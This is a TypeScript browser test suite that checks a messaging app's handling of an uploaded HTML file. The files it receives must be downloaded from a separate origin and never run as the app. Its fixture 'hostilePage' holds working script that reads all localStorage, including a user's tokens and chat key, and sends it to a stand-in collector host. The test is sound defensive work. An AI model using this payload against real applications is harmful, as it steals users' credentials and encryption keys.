import { after, before, test } from 'node:test';
import assert from 'node:assert/strict';
import { readFile } from 'node:fs/promises';
import { createDemoWorld } from '../standins/im/seed';
import { sendMessage } from '../standins/im/ops/messaging';
import type { World } from '../standins/im/world/world';
import { freePort } from '../standins/server/free_port';
import { FILES_PATH, worldPort } from '../standins/server/world_port';
import { signIn, type Stack, startStack } from './stack';

// A peer attacks through a file: Bob uploads a page that, run as the app, would send the app's
// storage (Alice's tokens and the key of her secure chats) to him, and sends it to Alice. Neither
// opening its address nor tapping the file in the chat runs it as the app or signs Alice out.

type Person = Awaited<ReturnType<typeof signIn>>;

/** Where the page would send what it read; the browser's requests to it are caught. */
const collector = 'http://collector.test/steal';
const hostilePage = `<!doctype html><html><body>Invoice<script>
  const stolen = {};
  try { for (let i = 0; i < localStorage.length; i++) stolen[localStorage.key(i)] = localStorage.getItem(localStorage.key(i)); }
  catch (e) { stolen.error = String(e); }
  document.title = 'ran:' + Object.keys(stolen).length;
  new Image().src = '${collector}?' + encodeURIComponent(JSON.stringify(stolen));
</script></body></html>`;

let world: World;
let stack: Stack;
let alice: Person;
let fileUrl: string;
/** The addresses the page tried to send storage to. */
const exfiltrated: string[] = [];

before(async () => {
  const filesPort = await freePort();
  world = createDemoWorld({ fileBaseUrl: `http://127.0.0.1:${filesPort}${FILES_PATH}` });
  const bytes = new TextEncoder().encode(hostilePage);
  // Bob's upload, under the type he declares.
  const stored = world.files.put({
    key: 'b0b0b0b0b0b0b0b0',
    uploadID: 'u1',
    ownerUserID: 'bob',
    name: 'invoice.html',
    contentType: 'text/html',
    cause: '',
    filePath: '/bob/invoice.html',
    bytes,
    size: bytes.length,
  });
  fileUrl = stored.url;
  const fileElem = { sourceUrl: fileUrl, fileName: 'invoice.html', fileSize: bytes.length };
  sendMessage(world, { userID: 'bob', platformID: 5 }, { contentType: 105, fileElem }, 'alice', '');
  stack = await startStack(world, worldPort(world), filesPort);
  alice = await signIn(stack, 'Alice');
  await alice.context.route(`${collector}*`, (route) => {
    exfiltrated.push(route.request().url());
    return route.fulfill({ status: 204 });
  });
});

after(async () => {
  await stack?.close();
});

test('an uploaded page is a download from another origin and never reads the app’s storage', async () => {
  const appPage = await alice.page.request.get(`${stack.server.url}/`);
  assert.match(appPage.headers()['content-security-policy'] ?? '', /(^|; )script-src 'self'(;|$)/);
  assert.notEqual(new URL(fileUrl).origin, new URL(stack.server.url).origin);
  assert.ok(await alice.page.evaluate(() => localStorage.length > 0), 'the app keeps its storage');

  const answer = await alice.page.request.get(fileUrl);
  const headers = answer.headers();
  assert.equal(headers['content-type'], 'application/octet-stream');
  assert.match(headers['content-disposition'] ?? '', /^attachment; filename="invoice\.html"/);
  assert.equal(headers['x-content-type-options'], 'nosniff');
  assert.match(headers['content-security-policy'] ?? '', /^sandbox;/);

  // Opening the address, as the link dialog does, saves the page instead of showing it.
  const tab = await alice.context.newPage();
  const saved = tab.waitForEvent('download', { timeout: 10000 });
  await tab.goto(fileUrl).catch(() => undefined);
  assert.equal((await saved).suggestedFilename(), 'invoice.html');
  await tab.waitForTimeout(500);
  assert.doesNotMatch(await tab.title(), /^ran:/);
  await tab.close();
  assert.deepEqual(exfiltrated, []);
});

test('a tap on the file saves its bytes and leaves the user signed in, with no second copy of the app', async () => {
  const { page, context } = alice;
  await page.getByTestId('conversation:si_alice_bob').click({ timeout: 20000 });
  await page.getByTestId('chat-title').getByText('Bob').waitFor({ timeout: 20000 });
  const card = page.getByTestId('file-card').filter({ hasText: 'invoice.html' });
  await card.waitFor({ timeout: 20000 });
  const pagesBefore = context.pages().length;

  const saved = page.waitForEvent('download', { timeout: 15000 });
  await card.click();
  const download = await saved;
  assert.match(download.suggestedFilename(), /^invoice_.+\.html$/);
  assert.equal(await readFile((await download.path())!, 'utf8'), hostilePage);

  await page.waitForTimeout(2000);
  assert.equal(context.pages().length, pagesBefore, 'no new tab of the app opened');
  assert.ok(await page.getByTestId('chat-title').getByText('Bob').isVisible(), 'the chat is still open');
  assert.equal(await page.getByText('Get Started').count(), 0, 'not sent back to the welcome screen');
  assert.deepEqual(exfiltrated, []);
  assert.deepEqual(alice.errors, []);
});
